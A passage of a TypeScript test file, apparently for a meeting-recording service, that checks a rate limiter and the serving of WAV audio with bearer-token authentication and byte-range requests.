    // At exactly 60 s the place taken at 0 is free again. The refused attempt must not have been
    // counted, or there would still be two within the minute. Now 30 s and 60 s are taken, so the
    // next request fails.
    limit.take('room', 'a');
    expect(() => limit.take('room', 'a')).toThrow();
  });
});

describe('audio', () => {
  it('serves the recording and a turn as WAV to a signed-in caller only, with ranges', async () => {
    const id = (service.service.ctx.db.prepare("SELECT id FROM meetings WHERE name = 'Présentation des maquettes'").get() as { id: number }).id;
    const { audio_url: audioUrl, segments } = await envelope(id);
    // The address alone is not enough: without the bearer header the recording is refused, so a
    // player has to send the header too.
    expect((await fetch(`${service.api}${audioUrl}`)).status).toBe(401);
    const whole = await fetch(`${service.api}${audioUrl}`, { headers: { Authorization: `Bearer ${owner}` } });
    expect(whole.headers.get('content-type')).toBe('audio/wav');
    const bytes = Buffer.from(await whole.arrayBuffer());
    expect(bytes.subarray(0, 4).toString('latin1')).toBe('RIFF');
    // In this WAV layout the header takes 44 bytes, and the last four of them, from offset 40,
    // hold the length of the sound data in little-endian order. It must equal what actually
    // follows.
    expect(bytes.readUInt32LE(40)).toBe(bytes.length - 44);
    const part = await fetch(`${service.api}${audioUrl}`, { headers: { Authorization: `Bearer ${owner}`, Range: 'bytes=0-99' } });
    expect(part.status).toBe(206);
    // Both ends of a byte range are included, so 0-99 is 100 bytes.
    expect((await part.arrayBuffer()).byteLength).toBe(100);
    const turn = await fetch(`${service.api}${segments[0].speech_url}`, { headers: { Authorization: `Bearer ${owner}` } });
    // A single turn is a complete WAV file with its own header, not a bare slice of the recording:
    // `WAVE` stands at offset 8, after `RIFF` and the size.
    expect(Buffer.from(await turn.arrayBuffer()).subarray(8, 12).toString('latin1')).toBe('WAVE');
  });
});
